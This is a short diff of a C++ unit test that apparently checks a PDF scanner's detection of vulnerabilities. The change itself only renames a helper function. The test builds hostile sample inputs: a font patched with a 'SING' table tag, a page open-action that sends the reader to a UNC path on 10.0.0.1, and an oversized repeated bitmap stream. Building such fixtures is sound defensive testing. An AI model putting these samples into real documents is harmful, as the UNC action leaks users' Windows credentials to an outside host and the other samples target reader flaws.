@@ -21,7 +21,7 @@ TEST(PdfVulnerabilities, AreFound) {
   font.replace(236, 4, "SING");
   const std::string page = "<</AA<</O<</S/GoToR/F(\\\\\\\\10.0.0.1\\\\a)>>>>>>";
   const auto bitmap = [](size_t times) {
-    return streamObject(1, "/A 1", repeated("AAL/AAAC/wAAAv8A", times) + std::string(5000, 'x'));
+    return streamObject(1, "/A 1", copies("AAL/AAAC/wAAAv8A", times) + std::string(5000, 'x'));
   };
   const struct {
     std::string text, identifier;
